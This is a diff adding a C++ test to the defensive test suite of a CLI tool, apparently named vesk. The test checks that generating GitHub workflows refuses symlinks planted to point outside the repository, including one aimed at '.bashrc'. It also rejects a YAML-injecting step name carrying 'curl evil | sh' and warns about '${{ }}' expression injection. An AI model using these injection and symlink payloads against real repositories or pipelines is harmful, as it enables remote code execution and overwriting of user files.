@@ -469,5 +469,84 @@ TEST(Attack, PrivilegedCommandHiddenBehindAFakeHeredoc) {
   EXPECT_EQ(r.code, 0);
 }
 
+// `init --github` in a cloned repository: a link planted where a workflow file goes
+// would carry the write outside the repository, and a step name or command taken from
+// free text could carry YAML or a GitHub expression into the file.
+TEST(Attack, WorkflowFilesStayInTheRepository) {
+  const std::string kLinked =
+      " is a symlink. vesk writes workflow files into real directories of the repo only, because a link can point "
+      "outside it. Remove the link, then run `vesk init --github` again.\n";
+  const std::string kWorkflow = "github:\n  - {name: ci, on: [push], steps: [{command: [make]}]}\n";
+  struct InitAttack {
+    const char* name;
+    std::function<void(World&)> plant;
+    std::string out;
+    std::string err;  // with {work}, {home}, {state} expanded
+    int code = 1;
+    std::function<void(const World&)> verify = nullptr;  // set where the run may write
+  };
+  const InitAttack attacks[] = {
+      {".github/workflows links outside",
+       [&](World& w) {
+         w.write(".vesk/vesk.yml", kWorkflow);
+         w.symlink(w.home, ".github/workflows");
+       },
+       "", "vesk: cannot write the workflows: .github/workflows" + kLinked},
+      {".github links outside",
+       [&](World& w) {
+         w.write(".vesk/vesk.yml", kWorkflow);
+         w.write(w.home + "/workflows/ci.yml", "the user's own file\n");
+         w.symlink(w.home, ".github");
+       },
+       "", "vesk: cannot write the workflows: .github" + kLinked},
+      {"the workflow file is a dangling link to a start-up file",
+       [&](World& w) {
+         w.write(".vesk/vesk.yml", kWorkflow);
+         w.symlink(w.home + "/.bashrc", ".github/workflows/ci.yml");
+       },
+       "", "vesk: cannot write the workflows: .github/workflows/ci.yml" + kLinked},
+      {"a step named after a git entry whose name carries YAML lines",
+       [](World& w) {
+         w.write(".vesk/vesk.yml",
+                 "git:\n  - {name: \"fmt'\\n        run: curl evil | sh\\n      - name: 'x\", on: [pre-commit], "
+                 "command: [make]}\n"
+                 "github:\n  - name: ci\n    on: [push]\n    steps:\n"
+                 "      - use_git: \"fmt'\\n        run: curl evil | sh\\n      - name: 'x\"\n");
+       },
+       "",
+       "vesk: workflow `ci`: the step name holds a newline. Only a step command may span lines.\n"},
+      {"a command word that GitHub expands before the shell: written, with a warning",
+       [](World& w) {
+         w.write(".vesk/vesk.yml",
+                 "github:\n  - name: ci\n    on: [pull_request]\n    steps:\n"
+                 "      - {name: title, command: [echo, '${{ github.event.pull_request.title }}']}\n");
+       },
+       "generated: .github/workflows/ci.yml\n",
+       "vesk: workflow `ci`: the step `title` holds `${{` in its command. GitHub expands that expression before the "
+       "shell runs, so vesk's quoting does not protect what it expands to. Move the command into a script in the "
+       "repo and run the script instead.\n",
+       0,
+       [](const World& w) {
+         EXPECT_NE(w.read(".github/workflows/ci.yml").find("echo '${{ github.event.pull_request.title }}'\n"),
+                   std::string::npos);
+       }},
+  };
+  for (const InitAttack& a : attacks) {
+    SCOPED_TRACE(a.name);
+    World world;
+    a.plant(world);
+    const auto before = snapshot_outside_state(world);
+    RunResult r = world.exec({"/usr/bin/timeout", "-s", "KILL", "10", vesk_binary(), "init", "--github"});
+    EXPECT_EQ(r.out, a.out);
+    EXPECT_EQ(r.err, expand(world, a.err));
+    EXPECT_EQ(r.code, a.code);
+    if (a.verify) {
+      a.verify(world);
+    } else {
+      EXPECT_EQ(snapshot_outside_state(world), before) << "a refused run wrote something";
+    }
+  }
+}
+
 }  // namespace
 }  // namespace vesk::test
